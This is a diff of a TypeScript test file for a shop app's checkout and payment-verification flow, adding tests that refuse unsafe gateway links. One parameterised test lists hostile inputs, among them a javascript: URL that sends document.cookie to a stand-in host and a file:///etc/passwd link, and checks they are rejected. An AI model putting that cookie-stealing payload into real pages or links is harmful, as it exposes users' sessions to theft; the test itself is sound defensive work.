@@ -1,15 +1,20 @@
 import { describe, expect, it } from 'vitest';
 import { ServerFailure } from '../../../../src/domain/core/failures/server_failure';
+import { LinkNotOpenedFailure } from '../../../../src/domain/core/failures/link_not_opened_failure';
+import { RefusedLinkFailure } from '../../../../src/domain/core/failures/refused_link_failure';
 import { UnknownFailure } from '../../../../src/domain/core/failures/unknown_failure';
 import { Checkout } from '../../../../src/domain/entities/checkout/checkout';
 import { CheckoutRequest } from '../../../../src/domain/entities/checkout/checkout_request';
 import { PaymentData } from '../../../../src/domain/entities/payment/payment_data';
+import { PaymentVerdict } from '../../../../src/domain/entities/payment/payment_verdict';
 import { PaymentVerificationData } from '../../../../src/domain/entities/payment/payment_verification_data';
 import { PaymentVerifyResult } from '../../../../src/domain/entities/payment/payment_verify_result';
 import { CheckoutRepository, type VerifyPaymentParams } from '../../../../src/domain/repository/checkout_repository';
 import { UrlLauncher, type UrlLaunchOptions } from '../../../../src/domain/repository/url_launcher';
 import { CheckoutUseCase } from '../../../../src/domain/usecases/checkout/checkout_use_case';
+import { PayOrderUseCase } from '../../../../src/domain/usecases/checkout/pay_order_use_case';
 import { PaymentVerificationUseCase } from '../../../../src/domain/usecases/checkout/payment_verification_use_case';
+import { isExternalLink } from '../../../../src/utils/is_external_link';
 import { deferred } from '../../../helpers/fake_use_case';
 
 type Step = 'postCheckout' | 'pay' | 'save' | 'delete' | 'get' | 'verify' | 'launch';
@@ -18,6 +23,7 @@ type Step = 'postCheckout' | 'pay' | 'save' | 'delete' | 'get' | 'verify' | 'lau
 class FakeCheckoutRepository extends CheckoutRepository {
   checkout = new Checkout({ orderId: 26, paymentMethod: 'zarinpal' });
   stored: PaymentData | null = null;
+  payUrl = 'https://gateway.example/pay/1';
   verdict = new PaymentVerifyResult(true, 'پرداخت با موفقیت انجام شد.');
   readonly verified: VerifyPaymentParams[] = [];
   failing: Step | null = null;
@@ -38,7 +44,7 @@ class FakeCheckoutRepository extends CheckoutRepository {
   }
 
   pay(paymentMethodId: string, orderId: number) {
-    return this.step('pay', `${paymentMethodId} ${orderId}`, () => 'https://gateway.example/pay/1');
+    return this.step('pay', `${paymentMethodId} ${orderId}`, () => this.payUrl);
   }
 
   async updatePaymentInfo(data: PaymentData | null) {
@@ -66,15 +72,20 @@ class FakeCheckoutRepository extends CheckoutRepository {
 class FakeUrlLauncher extends UrlLauncher {
   readonly options: (UrlLaunchOptions | undefined)[] = [];
   failing = false;
+  opens = true;
 
   constructor(private readonly log: string[]) {
     super();
   }
 
+  accepts(url: string, kind: 'web' | 'contact'): boolean {
+    return isExternalLink(url, kind);
+  }
+
   launch(url: string, options?: UrlLaunchOptions): Promise<boolean> {
     this.log.push(`launch ${url}`);
     this.options.push(options);
-    return this.failing ? Promise.reject(new UnknownFailure()) : Promise.resolve(false);
+    return this.failing ? Promise.reject(new UnknownFailure()) : Promise.resolve(this.opens);
   }
 }
 
@@ -84,44 +95,57 @@ function build() {
   const log: string[] = [];
   const repository = new FakeCheckoutRepository(log);
   const launcher = new FakeUrlLauncher(log);
-  return { log, repository, launcher, useCase: new CheckoutUseCase(repository, launcher) };
+  return { log, repository, launcher, useCase: new CheckoutUseCase(repository), payOrder: new PayOrderUseCase(repository, launcher) };
 }
 
 describe('CheckoutUseCase', () => {
-  it('for a gateway: places the order, fetches the address, stores the pending payment, then opens the gateway in place of the app', async () => {
-    const { log, repository, launcher, useCase } = build();
-    // The platform's answer is not used: a browser that did not open still ends in the placed order.
+  it('places the order and does nothing else, whatever the method', async () => {
+    const { log, repository, useCase } = build();
     expect(await useCase.call(request('zarinpal'))).toBe(repository.checkout);
-    expect(log).toEqual(['postCheckout zarinpal', 'pay zarinpal 26', 'save zarinpal 26', 'launch https://gateway.example/pay/1']);
-    expect(launcher.options).toEqual([{ replaceApp: true }]);
+    expect(log).toEqual(['postCheckout zarinpal']);
+    expect(repository.stored).toBeNull();
+  });
+});
+
+describe('PayOrderUseCase', () => {
+  const payment = new PaymentData('zarinpal', 26);
+
+  it('fetches the address, stores the pending payment, then opens the gateway in place of the app', async () => {
+    const { log, repository, launcher, payOrder } = build();
+    await payOrder.call(payment);
+    expect(log).toEqual(['pay zarinpal 26', 'save zarinpal 26', 'launch https://gateway.example/pay/1']);
+    expect(launcher.options).toEqual([{ replaceApp: true, kind: 'web' }]);
+    expect(repository.stored).toEqual(payment);
   });
 
-  it('for the wallet: places the order and does nothing else', async () => {
-    const { log, repository, useCase } = build();
-    repository.checkout = new Checkout({ orderId: 27, paymentMethod: 'wallet' });
-    expect(await useCase.call(request('wallet'))).toBe(repository.checkout);
-    expect(log).toEqual(['postCheckout wallet']);
-    expect(repository.stored).toBeNull();
+  it.each(['javascript:fetch("//evil.example/?"+document.cookie)', 'tel:+982100000001', 'file:///etc/passwd', 'korvel://shop.example.com/app/payment?Status=OK', 'not a link'])(
+    'refuses the pay answer %s before anything is stored or opened',
+    async (url) => {
+      const { log, repository, payOrder } = build();
+      repository.payUrl = url;
+      await expect(payOrder.call(payment)).rejects.toBeInstanceOf(RefusedLinkFailure);
+      expect(log).toEqual(['pay zarinpal 26']);
+      expect(repository.stored).toBeNull();
+    },
+  );
+
+  it('a gateway page the shell could not open is a failure, with the payment stored for the return', async () => {
+    const { repository, launcher, payOrder } = build();
+    launcher.opens = false;
+    await expect(payOrder.call(payment)).rejects.toBeInstanceOf(LinkNotOpenedFailure);
+    expect(repository.stored).toEqual(payment);
   });
 
   it.each<[Step | 'launch', string[]]>([
-    ['postCheckout', ['postCheckout zarinpal']],
-    ['pay', ['postCheckout zarinpal', 'pay zarinpal 26']],
-    ['save', ['postCheckout zarinpal', 'pay zarinpal 26', 'save zarinpal 26']],
-    ['launch', ['postCheckout zarinpal', 'pay zarinpal 26', 'save zarinpal 26', 'launch https://gateway.example/pay/1']],
+    ['pay', ['pay zarinpal 26']],
+    ['save', ['pay zarinpal 26', 'save zarinpal 26']],
+    ['launch', ['pay zarinpal 26', 'save zarinpal 26', 'launch https://gateway.example/pay/1']],
   ])('a failed %s ends the sequence there and reaches the caller', async (step, steps) => {
-    const { log, repository, launcher, useCase } = build();
+    const { log, repository, launcher, payOrder } = build();
     if (step === 'launch') launcher.failing = true;
     else repository.failing = step;
-    await expect(useCase.call(request('zarinpal'))).rejects.toBeInstanceOf(step === 'launch' ? UnknownFailure : ServerFailure);
+    await expect(payOrder.call(payment)).rejects.toBeInstanceOf(step === 'launch' ? UnknownFailure : ServerFailure);
     expect(log).toEqual(steps);
-  });
-
-  it('an order answer without its id cannot be paid and opens nothing', async () => {
-    const { log, repository, useCase } = build();
-    repository.checkout = new Checkout({ paymentMethod: 'zarinpal' });
-    await expect(useCase.call(request('zarinpal'))).rejects.toBeInstanceOf(UnknownFailure);
-    expect(log).toEqual(['postCheckout zarinpal']);
   });
 });
 
@@ -133,8 +157,8 @@ describe('PaymentVerificationUseCase', () => {
     repository.stored = new PaymentData('zarinpal', 26);
     const held = deferred<void>();
     repository.deletion = held.promise;
-    const result = await new PaymentVerificationUseCase(repository).call(link);
-    expect(result).toBe(repository.verdict);
+    const verdict = await new PaymentVerificationUseCase(repository).call(link);
+    expect(verdict).toEqual(new PaymentVerdict(repository.verdict, new PaymentData('zarinpal', 26)));
     expect(repository.verified).toEqual([{ paymentMethodId: 'zarinpal', orderId: 26, status: 'OK', authority: 'A0001', success: undefined, trackId: undefined, secure: undefined }]);
     expect(log).toEqual(['get', 'verify', 'delete']);
     held.resolve();
@@ -169,6 +193,16 @@ describe('PaymentVerificationUseCase', () => {
     const { repository } = build();
     repository.stored = new PaymentData('zarinpal', 26);
     repository.failing = 'delete';
-    expect(await new PaymentVerificationUseCase(repository).call(link)).toBe(repository.verdict);
+    expect((await new PaymentVerificationUseCase(repository).call(link)).result).toBe(repository.verdict);
+  });
+
+  it('a verdict that the order is not paid (a stray or forged link, a cancelled payment) keeps the pending payment', async () => {
+    const { log, repository } = build();
+    repository.stored = new PaymentData('zarinpal', 26);
+    repository.verdict = new PaymentVerifyResult(false, 'تراکنشی با این مشخصات برای این سفارش پیدا نشد.');
+    const verdict = await new PaymentVerificationUseCase(repository).call(link);
+    expect(verdict).toEqual(new PaymentVerdict(repository.verdict, new PaymentData('zarinpal', 26)));
+    expect(log).toEqual(['get', 'verify']);
+    expect(repository.stored).toEqual(new PaymentData('zarinpal', 26));
   });
 });
